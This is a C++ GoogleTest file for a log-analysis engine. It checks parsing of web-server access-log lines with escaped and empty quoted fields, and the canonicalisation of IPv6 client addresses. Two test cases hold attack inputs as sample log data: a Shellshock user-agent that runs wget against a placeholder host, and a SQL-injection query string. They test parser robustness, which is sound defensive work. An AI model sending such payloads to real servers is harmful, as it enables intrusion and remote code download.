// Lines as servers write them: escapes inside quoted fields and empty quoted
// fields are good records in the combined grammar and in every line format.
#include <gtest/gtest.h>

#include <algorithm>
#include <string>
#include <vector>

#include "engine/base/symbols.h"
#include "support/test_support.h"

namespace quarvex {
namespace {

using test::Engine;
using test::ScratchDir;

// One line's quoted fields as raw log text, with what must be read from them once the escapes are
// undone. An empty agent or referrer here means that the test makes no check for it.
struct ServerLine {
    const char* name;
    std::string fields;    // request to agent, as the server wrote them
    std::string file;      // the file the record names
    std::string agent;     // the agent text read, empty for none
    std::string referrer;  // the referring site, empty for none
};

void PrintTo(const ServerLine& c, std::ostream* os) { *os << c.name; }

// How a line of each format is written around the fields of the table.
struct Writer {
    const char* name;
    const char* format;  // empty: detected
    std::string head;
    std::string tail;
};

// The same fields are read in three ways: by the detected combined format, by a named format with
// one more quoted field, and by a format string with a number after the agent. In the last two, a
// quoted field that ended too early or too late would also upset what follows it.
const Writer kWriters[] = {
    {"combined", "", "192.0.2.7 - - [10/Oct/2026:13:55:36 +0100] ", ""},
    {"nginx", "nginx", "192.0.2.7 - - [10/Oct/2026:13:55:36 +0100] ", " \"-\""},
    {"duration", R"(%h %l %u %t "%r" %>s %b "%{Referer}i" "%{User-agent}i" %D)",
     "192.0.2.7 - - [10/Oct/2026:13:55:36 +0100] ", " 1234"},
};

class ServerLines : public ::testing::TestWithParam<ServerLine> {};

TEST_P(ServerLines, AreGoodRecordsOfEveryFormat) {
    const ServerLine& c = GetParam();
    for (const Writer& writer : kWriters) {
        ScratchDir dir;
        Engine engine;
        // The format has to be set before load, which reads the lines by it.
        engine.options.lineFormat = writer.format;
        // A plain second line follows the case. If an escaped quote left a field open or closed it
        // early, the damage could run into this record, so its file is looked for as well.
        const std::string log = writer.head + c.fields + writer.tail + "\n" + writer.head +
                                "\"GET /next.html HTTP/1.1\" 200 5 \"-\" \"-\"" + writer.tail + "\n";
        ASSERT_EQ(engine.load(dir.write("access.log", log)), "") << writer.name;
        EXPECT_EQ(engine.state.lineCount, 2) << writer.name;
        // Together with the line count this shows that neither line was rejected; the searches
        // below show that the fields were also read correctly.
        EXPECT_EQ(engine.state.badRecords, 0) << writer.name;
        const std::vector<std::string> items = test::historyItems(engine.state);
        auto holds = [&](int kind, const std::string& name) {
            return std::find(items.begin(), items.end(), test::historyItem(kind, name)) != items.end();
        };
        EXPECT_TRUE(holds(kFile, c.file)) << writer.name << ": " << ::testing::PrintToString(items);
        EXPECT_TRUE(holds(kFile, "/next.html")) << writer.name;
        if (!c.referrer.empty()) {
            EXPECT_TRUE(holds(kSource, c.referrer)) << writer.name;
        }
        // Agent texts are looked up in their own table and not among the history items.
        const auto& texts = engine.state.agents.texts;
        if (!c.agent.empty()) {
            EXPECT_NE(std::find(texts.begin(), texts.end(), c.agent), texts.end())
                << writer.name << ": " << ::testing::PrintToString(texts);
        }
    }
}

INSTANTIATE_TEST_SUITE_P(
    Written, ServerLines,
    ::testing::Values(
        // Apache and nginx write the request of a connection that sent none as "".
        ServerLine{"timeout_408_with_empty_request", R"("" 408 - "-" "-")", "-", "", ""},
        ServerLine{"bad_request_400_all_empty", R"("" 400 150 "" "")", "-", "", ""},
        ServerLine{"shellshock_agent",
                   R"("GET /cgi-bin/status HTTP/1.1" 200 10 "-" "() { :; }; /bin/bash -c \"wget http://x.example/y\"")",
                   "/cgi-bin/status", R"(() { :; }; /bin/bash -c "wget http://x.example/y")", ""},
        ServerLine{"quoted_path", R"("GET /a\"b.html HTTP/1.1" 404 10 "-" "curl/8.5")", "/a\"b.html", "curl/8.5", ""},
        ServerLine{"sql_injection_in_query",
                   R"x("GET /item.php?id=1\" OR \"1\"=\"1 HTTP/1.1" 200 10 "-" "sqlmap/1.7 (https://sqlmap.org)")x",
                   "/item.php", "sqlmap/1.7 (https://sqlmap.org)", ""},
        ServerLine{"backslash_in_path", R"("GET /dir\\file.txt HTTP/1.1" 404 10 "-" "-")", "/dir\\file.txt", "", ""},
        ServerLine{"hex_escapes", R"("GET /caf\xC3\xA9\x22.html HTTP/1.1" 200 10 "-" "Agent\x0A/1")",
                   "/caf\xC3\xA9\".html", "Agent\\x0A/1", ""},
        ServerLine{"escaped_referrer_query",
                   R"("GET /shoes.html HTTP/1.1" 200 10 "http://search.example.com/?q=\"blue shoes\"" "Mozilla/5.0")",
                   "/shoes.html", "Mozilla/5.0", "http://search.example.com"},
        ServerLine{"escaped_backslash_ends_field", R"("GET /x.html HTTP/1.1" 200 10 "-" "tool\\")", "/x.html",
                   "tool\\", ""}),
    [](const auto& info) { return std::string(info.param.name); });

struct ClientCase {
    const char* name;
    std::string client;   // as the server wrote it
    std::string address;  // the visitor's address
};

void PrintTo(const ClientCase& c, std::ostream* os) { *os << c.name; }

class ClientAddresses : public ::testing::TestWithParam<ClientCase> {};

// Each spelling is loaded beside the canonical one: both are one visitor.
TEST_P(ClientAddresses, AreOneVisitorInTheirCanonicalForm) {
    const ClientCase& c = GetParam();
    for (const char* format : {"", "nginx"}) {
        ScratchDir dir;
        Engine engine;
        engine.options.lineFormat = format;
        // The nginx format takes one more quoted field, so its lines get a third "-"; with the
        // empty format *format is the terminating zero and nothing is added. The leading space is
        // dropped again by substr(1) in the calls.
        const std::string tail = std::string(" \"-\" \"-\"") + (*format ? " \"-\"" : "");
        const std::string log =
            test::logLine(c.client, "10/Oct/2026:13:55:36 +0100", "GET /a.html HTTP/1.1", "200", "5", tail.substr(1)) +
            test::logLine(c.address, "10/Oct/2026:13:55:37 +0100", "GET /b.html HTTP/1.1", "200", "5", tail.substr(1));
        ASSERT_EQ(engine.load(dir.write("access.log", log)), "") << format;
        EXPECT_EQ(engine.state.badRecords, 0) << format;
        const std::vector<std::string> items = test::historyItems(engine.state);
        // An item built with an empty name is the common start of all address items, so counting
        // by this prefix finds every address, however it was spelled.
        const std::string address = test::historyItem(kAddress, "");
        const auto addresses = std::count_if(items.begin(), items.end(),
                                             [&](const std::string& item) { return item.starts_with(address); });
        // Two addresses here would mean that the spellings were kept as separate visitors. The
        // next check makes sure that the one left is the canonical form and not the first spelling
        // seen.
        EXPECT_EQ(addresses, 1) << format << ": " << ::testing::PrintToString(items);
        EXPECT_NE(std::find(items.begin(), items.end(), test::historyItem(kAddress, c.address)), items.end())
            << format << ": " << ::testing::PrintToString(items);
    }
}

// The longest run of zero groups is the one shortened: in 2001:0:0:1:0:0:0:1 the run of three wins
// over the run of two, giving 2001:0:0:1::1. A single zero group is written out. Letters become
// lower case, leading zeros go, and a zone, brackets and a port are left off. The mapped address
// keeps its dotted IPv4 part.
INSTANTIATE_TEST_SUITE_P(
    Written, ClientAddresses,
    ::testing::Values(ClientCase{"upper_case", "2001:DB8::1", "2001:db8::1"},
                      ClientCase{"zero_padded", "2001:0db8:0000:0000:0000:0000:0000:0001", "2001:db8::1"},
                      ClientCase{"zeros_written_out", "2001:db8:0:0:0:0:0:1", "2001:db8::1"},
                      ClientCase{"longest_zero_run_compressed", "2001:0:0:1:0:0:0:1", "2001:0:0:1::1"},
                      ClientCase{"one_zero_group_kept", "2001:db8:0:1:1:1:1:1", "2001:db8:0:1:1:1:1:1"},
                      ClientCase{"zone_left_off", "fe80::1%eth0", "fe80::1"},
                      ClientCase{"bracketed", "[2001:db8::1]", "2001:db8::1"},
                      ClientCase{"bracketed_with_port", "[2001:DB8::1]:443", "2001:db8::1"},
                      ClientCase{"mapped_ipv4", "::FFFF:192.0.2.1", "::ffff:192.0.2.1"}),
    [](const auto& info) { return std::string(info.param.name); });

}  // namespace
}  // namespace quarvex
